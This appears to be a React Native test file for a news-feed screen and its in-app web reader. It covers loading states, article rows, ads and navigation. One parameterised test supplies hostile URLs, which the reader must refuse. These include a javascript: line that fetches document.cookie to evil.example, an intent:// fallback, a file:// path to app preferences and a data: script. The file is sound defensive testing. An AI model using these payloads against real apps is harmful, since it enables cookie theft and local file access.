import { act, fireEvent, screen, waitFor } from '@testing-library/react-native';
import { createFakeServices, type FakeServices } from '../services/fakes';
import { settings } from '../settings';
import { NewsWebViewScreenState } from './news_webview_screen';
import { jsonAnswer, startFeedServer, type Answer, type FeedServer } from '../test_utils/feed_server';
import { renderApp } from '../test_utils/render';
import { onDebugLog } from '../utils/debug_log';

const ARTICLES = [
  {
    source: { id: null, name: 'Economic Times' },
    title: 'Sensex, Nifty end at record highs',
    description: 'Private lenders led the gains.',
    url: 'https://example.in/articles/1.html',
    urlToImage: 'https://example.in/news-img/1.png',
    publishedAt: '2026-12-19T00:30:00Z',
  },
  {
    source: { id: null, name: 'Financial Express' },
    title: 'Gold steadies near record',
    description: null,
    url: 'https://example.in/articles/7.html',
    urlToImage: null,
    publishedAt: '2026-12-13T06:30:00Z',
  },
];

let server: FeedServer | undefined;
let logs: string[];
let stopLog: () => void;
const savedBase = settings.newsBaseUrl;

beforeEach(() => {
  logs = [];
  stopLog = onDebugLog((l) => logs.push(l));
});

afterEach(async () => {
  stopLog();
  settings.newsBaseUrl = savedBase;
  await server?.close();
  server = undefined;
});

async function openNews(answer: Answer) {
  server = await startFeedServer();
  server.script([answer]);
  settings.newsBaseUrl = server.url;
  const services: FakeServices = createFakeServices();
  renderApp({ services, name: 'Dashboard' });
  return services;
}

describe('News tab', () => {
  it('shows the dots alone while loading, then one row per article with dividers, pictures and the banner box', async () => {
    await openNews(jsonAnswer({ status: 'ok', articles: ARTICLES }));
    expect(screen.getByTestId('loading-dots')).toBeTruthy();
    expect(screen.queryByTestId('news-banner-box')).toBeNull();

    expect(await screen.findAllByTestId('news-row')).toHaveLength(2);
    expect(screen.queryByTestId('loading-dots')).toBeNull();
    expect(screen.getAllByTestId('news-divider')).toHaveLength(1);
    expect(screen.getByTestId('news-banner-box')).toHaveStyle({ width: 320, height: 50 });
    expect(screen.getByText('Published by Economic Times')).toBeTruthy();
    expect(screen.getByText('2026-12-13T06:30:00Z')).toBeTruthy();
    // The article with a picture loads it over the placeholder; the one without shows the placeholder alone.
    expect(screen.getByTestId('news-picture')).toHaveProp('source', [expect.objectContaining({ uri: ARTICLES[0].urlToImage })]);
    expect(screen.getAllByTestId('news-placeholder')).toHaveLength(1);
    expect(screen.getByLabelText('Picture: Sensex, Nifty end at record highs')).toBeTruthy();
    expect(screen.getAllByRole('button', { name: /^View Details/ })).toHaveLength(2);
  });

  it('shows the empty text with the banner box below it when the answer holds no articles', async () => {
    await openNews(jsonAnswer({ status: 'ok', articles: [] }));
    expect(await screen.findByText('No News Found at the moment! Please visit back after sometime.')).toBeTruthy();
    expect(screen.getByTestId('news-banner-box')).toBeTruthy();
  });

  it('"View Details" opens the reader titled with the source; Back returns to the same list without a new request', async () => {
    const services = await openNews(jsonAnswer({ status: 'ok', articles: ARTICLES }));
    await screen.findAllByTestId('news-row');

    fireEvent.press(screen.getByRole('button', { name: 'View Details, Financial Express' }));
    expect(await screen.findByText('Financial Express')).toBeTruthy();
    expect(services.webViews.at(-1)?.url).toBe(ARTICLES[1].url);
    expect(screen.getByTestId('loading-dots')).toBeTruthy();

    fireEvent.press(screen.getByLabelText('Navigate up'));
    await waitFor(() => expect(screen.queryByTestId('news-reader')).toBeNull());
    expect(screen.getAllByTestId('news-row')).toHaveLength(2);
    expect(server?.requests).toHaveLength(1);
    expect(services.ads.events).toContainEqual({ kind: 'interstitialLoad', unitId: 'ca-app-pub-3940256099942544/1033173712' });
    expect(logs.at(-1)).toBe('=========DSIPOSE=======');
  });
});

describe('NewsWebViewScreenState', () => {
  it('logs every progress and finished page; only the first finished page clears the indicator', () => {
    const state = new NewsWebViewScreenState(createFakeServices(), 'https://example.in/a.html', 'Mint');
    state.attach();
    let redraws = 0;
    state.subscribe(() => redraws++);

    state.onProgress(37);
    expect(state.isLoading).toBe(true);
    state.onPageFinished('https://example.in/a.html');
    expect(state.isLoading).toBe(false);
    state.onProgress(100);
    state.onPageFinished('https://other.example.com/b.html');
    expect(state.isLoading).toBe(false);
    expect(redraws).toBe(1);
    expect(logs).toEqual([
      '=============>>>>>> WebView is loading (progress : 37%)',
      'Page finished loading: https://example.in/a.html',
      '=============>>>>>> WebView is loading (progress : 100%)',
      'Page finished loading: https://other.example.com/b.html',
    ]);
  });

  it('chooses the Android embedding only on Android, and on close requests the interstitial before the dispose line', () => {
    for (const isAndroid of [true, false]) {
      const services = createFakeServices();
      services.platform.isAndroid = isAndroid;
      const state = new NewsWebViewScreenState(services, 'https://example.in/a.html', 'Mint');
      state.attach();
      expect(services.calls.includes('webView.selectHybridComposition')).toBe(isAndroid);
      let requestedBeforeLine = false;
      const stop = onDebugLog((l) => {
        if (l === '=========DSIPOSE=======') requestedBeforeLine = services.ads.events.some((e) => e.kind === 'interstitialLoad');
      });
      state.detach();
      stop();
      expect(requestedBeforeLine).toBe(true);
      expect(services.ads.interstitials.map((i) => i.unitId)).toEqual(['ca-app-pub-3940256099942544/1033173712']);
    }
  });

  it.each([
    // Hostile: another scheme, even one that carries a web address later on.
    ['javascript:alert(document.cookie)', undefined],
    ['javascript:fetch("https://evil.example/c?"+document.cookie)', undefined],
    ['JaVaScRiPt:alert("https://example.in")', undefined],
    [' JavaScript:alert(1)', undefined],
    ['intent://scan/#Intent;scheme=https;S.browser_fallback_url=https://evil.example/;end', undefined],
    ['file:///data/data/in.kestrova.app/shared_prefs/x.xml', undefined],
    ['data:text/html,<script>alert(1)</script>', undefined],
    ['blob:https://example.in/0b1c2d3e', undefined],
    ['content://media/external/1', undefined],
    ['', undefined],
    ['   ', undefined],
    ['https:/one-slash.example.in/a.html', undefined],
    ['https:///example.in/a.html', undefined],
    ['//example.in/a.html', undefined],
    // Control characters anywhere, C0 and C1.
    ['\thttps://example.in/a.html', undefined],
    ['https://exa\nmple.in/a.html', undefined],
    ['https://example.in/a.html\u0000', undefined],
    ['java\rscript:alert(1)', undefined],
    ['https://example.in/\u007fa.html', undefined],
    ['https://example.in/\u0085a.html', undefined],
    ['https://example.in/\u009fa.html', undefined],
    // Web pages: the scheme judged as written, the address opened trimmed.
    ['https://example.in/a.html', 'https://example.in/a.html'],
    ['http://example.in/a.html', 'http://example.in/a.html'],
    ['HTTPS://EXAMPLE.IN/A', 'HTTPS://EXAMPLE.IN/A'],
    ['  https://example.in/a.html  ', 'https://example.in/a.html'],
  ])('the reader opens %p as %p', (url, opened) => {
    const services = createFakeServices();
    renderApp({ services, name: 'NewsWebView', params: { url, sourceName: 'Mint' } });
    expect(screen.getByText('Mint')).toBeTruthy();
    expect(services.webViews.at(-1)?.url).toBe(opened);
    act(() => services.webViews.at(-1)?.onPageFinished('about:blank'));
    expect(screen.queryByTestId('loading-dots')).toBeNull();
  });
});
